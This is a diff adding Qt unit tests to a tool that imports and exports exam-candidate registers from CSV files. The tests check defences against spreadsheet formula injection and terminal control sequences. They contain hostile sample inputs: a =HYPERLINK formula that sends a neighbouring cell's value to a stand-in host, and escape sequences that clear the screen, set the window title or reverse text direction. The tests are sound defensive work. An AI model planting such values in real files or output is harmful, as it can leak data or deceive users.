@@ -88,6 +88,8 @@ private slots:
     void checkNamesRepeatedValues();
     void usageAndHelp_data();
     void usageAndHelp();
+    void messagesShowControlCharacters_data();
+    void messagesShowControlCharacters();
 };
 
 void RegisterToolTest::importsSheets_data()
@@ -189,6 +191,17 @@ void RegisterToolTest::refusesAndWarns_data()
         QStringLiteral(u"全角字符已改为半角"), QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||"));
     add("admission number without room", QStringLiteral(u"张伟,110105199405164657,HPJX0101,,"), false,
         QStringLiteral(u"读不出考场号和座位号"), QStringLiteral(u"张伟|110105199405164657|HPJX0101||"));
+    // An ID made to stay text in a spreadsheet, the mark left in the value.
+    add("ID after an apostrophe", QStringLiteral(u"张伟,'110105199405164657,HPJX-01-01,,"), false,
+        QStringLiteral(u"名单.csv:3:B: 警告：身份证号码前的撇号 '（表格用来保持文本的写法）已去掉，存为“110105199405164657”"),
+        QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||"));
+    add("ID as a formula giving its text", QStringLiteral(u"张伟,=\"110105199405164657\",HPJX-01-01,,"), false,
+        QStringLiteral(u"名单.csv:3:B: 警告：身份证号码写成了公式 =\"…\"（表格用来保持文本的写法），"
+                       u"已取出其中的号码“110105199405164657”"),
+        QStringLiteral(u"张伟|110105199405164657|HPJX-01-01||"));
+    add("name a spreadsheet would run", QStringLiteral(u"\"=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\",110105199405164657,HPJX-01-01,,"),
+        false, QStringLiteral(u"名单.csv:3:A: 警告：姓名“=HYPERLINK(\"http://x/?\"&B6,\"点击\")”以“=”开头，电子表格会把它当作公式"),
+        QStringLiteral(u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")|110105199405164657|HPJX-01-01||"));
     add("same admission number twice",
         QStringLiteral(u"张伟,110105199405164657,HPJX-01-01,,\n王芳,510107197708041927,HPJX-01-01,,"), false,
         QStringLiteral(u"名单.csv:4:C: 警告：准考证号“HPJX-01-01”与第 3 行重复"),
@@ -304,12 +317,33 @@ void RegisterToolTest::roundTripsThroughExport()
 {
     QFETCH(QString, exported);
     WorkFolder folder;
+    // Values a spreadsheet would run as formulas too; the sheet's own
+    // apostrophes before them are taken off, one each.
     writeFile(folder.file(QStringLiteral(u"名单.csv")),
-              utf8(kHeader + kThree + QStringLiteral(u"王𬌗,420106199509229530,\"PD,CR-01-13\",\"带\"\"引号\"\"\",\n")));
+              utf8(kHeader + kThree + QStringLiteral(u"王𬌗,420106199509229530,\"PD,CR-01-13\",\"带\"\"引号\"\"\",\n") +
+                   QStringLiteral(u"\"=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\",%1,HPJX-02-01,,-\n"
+                                  u"+1,%2,HPJX-02-02,@x,''=x\n"
+                                  u"@x,%3,HPJX-02-03,,'''=x\n")
+                       .arg(madeUpId(1), madeUpId(2), madeUpId(3))));
     QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
+    QCOMPARE(registerRows(folder.file(kRegisterFile)).mid(4),
+             (QStringList{QStringLiteral(u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")|%1|HPJX-02-01||-").arg(madeUpId(1)),
+                          QStringLiteral(u"+1|%1|HPJX-02-02|@x|'=x").arg(madeUpId(2)),
+                          QStringLiteral(u"@x|%1|HPJX-02-03||''=x").arg(madeUpId(3))}));
     ToolRun run = runRegisterTool({QStringLiteral("export"), QStringLiteral("-o"), exported}, folder.path());
     QVERIFY2(run.exitCode == 0, qPrintable(run.err));
     QCOMPARE(modeOf(folder.file(exported)), mode_t(0600));
+    if (exported.endsWith(QStringLiteral(".csv"))) {
+        // A spreadsheet opening the CSV shows these as text, not as formulas.
+        QFile file(folder.file(exported));
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        const QString csv = QString::fromUtf8(file.readAll());
+        for (const QString& row :
+             {QStringLiteral(u"\"'=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\",%1,HPJX-02-01,,'-\r\n").arg(madeUpId(1)),
+              QStringLiteral(u"'+1,%1,HPJX-02-02,'@x,''=x\r\n").arg(madeUpId(2)),
+              QStringLiteral(u"'@x,%1,HPJX-02-03,,'''=x\r\n").arg(madeUpId(3))})
+            QVERIFY2(csv.contains(row), qPrintable(csv));
+    }
     run = runRegisterTool({QStringLiteral("import"), exported, QStringLiteral("-o"), QStringLiteral("again.edb")},
                           folder.path());
     QVERIFY2(run.exitCode == 0, qPrintable(run.err));
@@ -328,18 +362,20 @@ void RegisterToolTest::skipInvalidWritesTheRest()
 {
     WorkFolder folder;
     writeFile(folder.file(QStringLiteral(u"名单.csv")),
-              utf8(kHeader + kThree + QStringLiteral(u"李四,3.10115E+17,HPJX-01-03,,\n")));
+              utf8(kHeader + kThree + QStringLiteral(u"李四,3.10115E+17,HPJX-01-03,,\n@x,,HPJX-01-04,,-\n")));
     const ToolRun run = runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv"),
                                          QStringLiteral("--skip-invalid"), QStringLiteral(u"拒绝.csv")},
                                         folder.path());
     QVERIFY2(run.exitCode == 0, qPrintable(run.err));
-    QVERIFY2(run.err.contains(QStringLiteral(u"1 行被拒绝")), qPrintable(run.err));
+    QVERIFY2(run.err.contains(QStringLiteral(u"2 行被拒绝")), qPrintable(run.err));
     QCOMPARE(registerRows(folder.file(kRegisterFile)), kThreeRows);
     QFile rejects(folder.file(QStringLiteral(u"拒绝.csv")));
     QVERIFY(rejects.open(QIODevice::ReadOnly));
     const QString text = QString::fromUtf8(rejects.readAll());
     QVERIFY2(text.contains(QStringLiteral(u"行号,姓名,身份证号码,准考证号,考试时间,其他事项,原因")), qPrintable(text));
     QVERIFY2(text.contains(QStringLiteral(u"5,李四,3.10115E+17,HPJX-01-03,,,")), qPrintable(text));
+    // The rejects file is a CSV a spreadsheet opens too.
+    QVERIFY2(text.contains(QStringLiteral(u"6,'@x,,HPJX-01-04,,'-,身份证号码为空")), qPrintable(text));
     QCOMPARE(modeOf(rejects.fileName()), mode_t(0600));
 }
 
@@ -653,6 +689,57 @@ void RegisterToolTest::usageAndHelp()
     const QString answer = toStandardOutput ? QString::fromUtf8(run.out) : run.err;
     QVERIFY2(answer.contains(said), qPrintable(answer));
     QVERIFY(!QFileInfo::exists(folder.file(kRegisterFile)));
+}
+
+// A value or a file name that would drive the terminal (clear it, set its
+// title, turn the line around) is shown, not obeyed: no control byte of its
+// own reaches standard error.
+void RegisterToolTest::messagesShowControlCharacters_data()
+{
+    QTest::addColumn<QString>("row");      // a candidate in the sheet imported first
+    QTest::addColumn<QString>("change");   // SQL run on that register, if any
+    QTest::addColumn<QStringList>("arguments");
+    QTest::addColumn<QString>("shown");
+
+    const QString good = kThree.section(u'\n', 0, 0);
+    const QStringList import = {QStringLiteral("import"), QStringLiteral(u"名单.csv")};
+    QTest::newRow("a name that clears the screen")
+        << QStringLiteral(u"\u001B[2J\u001B[H 已全部导入,110105199405164657,HPJX-01-01,,") << QString() << import
+        << QStringLiteral(u"名单.csv:2:A: 错误：姓名“←[2J←[H 已全部导入”含有控制字符");
+    QTest::newRow("a C1 control: CSI in one character")
+        << QStringLiteral(u"\u009B2J张伟,110105199405164657,HPJX-01-01,,") << QString() << import
+        << QStringLiteral(u"姓名“<U+009B>2J张伟”含有控制字符");
+    QTest::newRow("DEL and a bell beside a character outside the BMP")
+        << QStringLiteral(u"王𬌗\u007F\u0007,110105199405164657,HPJX-01-01,,") << QString() << import
+        << QStringLiteral(u"姓名“王𬌗⌂•”含有控制字符");
+    QTest::newRow("a file name with a title sequence and a right-to-left override")
+        << good << QString()
+        << QStringList{QStringLiteral("import"), QStringLiteral(u"名单\u001B]0;完成\u0007\u202Egsv.csv")}
+        << QStringLiteral(u"名单←]0;完成•<U+202E>gsv.csv");
+    // 张伟 in GB18030 after ESC ] 0 ; owned BEL.
+    QTest::newRow("a register's value that sets the title, in check")
+        << good << QStringLiteral("UPDATE records SET f1 = x'1B5D303B6F776E656407D5C5CEB0'")
+        << QStringList{QStringLiteral("check")} << QStringLiteral(u"姓名“←]0;owned•张伟”含有控制字符");
+}
+
+void RegisterToolTest::messagesShowControlCharacters()
+{
+    QFETCH(QString, row);
+    QFETCH(QString, change);
+    QFETCH(QStringList, arguments);
+    QFETCH(QString, shown);
+    WorkFolder folder;
+    writeFile(folder.file(QStringLiteral(u"名单.csv")), utf8(kHeader + row + u'\n'));
+    if (!change.isEmpty()) {
+        QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
+        QFile::setPermissions(folder.file(kRegisterFile), QFile::ReadOwner | QFile::WriteOwner);
+        QCOMPARE(QProcess::execute(QStringLiteral("sqlite3"), {folder.file(kRegisterFile), change}), 0);
+    }
+    const ToolRun run = runRegisterTool(arguments, folder.path());
+    QCOMPARE(run.exitCode, 1);
+    QVERIFY2(run.err.contains(shown), qPrintable(run.err));
+    for (const QChar control : {QChar(0x1B), QChar(0x07), QChar(0x9B), QChar(0x202E)})
+        QVERIFY2(!run.err.contains(control), qPrintable(run.err));
 }
 
 QTEST_MAIN(RegisterToolTest)
